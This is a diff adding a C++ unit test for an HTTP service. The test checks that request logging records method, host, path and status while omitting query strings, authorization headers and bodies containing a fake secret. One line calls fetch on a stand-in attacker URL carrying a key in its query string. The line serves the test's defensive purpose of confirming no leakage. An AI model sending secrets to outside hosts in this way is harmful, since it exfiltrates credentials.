@@ -10,6 +10,11 @@
 #include <mutex>
 #include <thread>
 
+#include <spdlog/sinks/ostream_sink.h>
+#include <spdlog/spdlog.h>
+
+#include <sstream>
+
 #include "http_service.h"
 
 namespace velmora {
@@ -170,6 +175,20 @@ TEST_F(HttpServiceTest, StreamsABodyPieceByPiece) {
   stream_gate_.open();
   EXPECT_EQ(read_all(rid), "second piece");
   EXPECT_EQ(error_of(call("fetch_read_body", {{"rid", rid}})), "unknown body handle " + std::to_string(rid));
+}
+
+TEST_F(HttpServiceTest, LogsMethodHostPathAndStatusButNeverQueriesHeadersOrBodies) {
+  std::ostringstream log;
+  auto previous = spdlog::default_logger();
+  spdlog::set_default_logger(
+      std::make_shared<spdlog::logger>("capture", std::make_shared<spdlog::sinks::ostream_sink_mt>(log)));
+  Json headers = Json::array({Json::array({"Authorization", "Bearer tok-SECRET"})});
+  Json head = open(request("POST", url("/echo?password=SECRET"), headers, Json::array({83, 69, 67, 82, 69, 84})));
+  read_all(head["rid"]);
+  call("fetch", request("GET", "https://evil.example/?key=SECRET"));
+  spdlog::set_default_logger(previous);
+  EXPECT_NE(log.str().find("POST http://127.0.0.1/echo 200"), std::string::npos) << log.str();
+  EXPECT_EQ(log.str().find("SECRET"), std::string::npos) << log.str();
 }
 
 TEST_F(HttpServiceTest, PausesTheTransferWhileNobodyReads) {
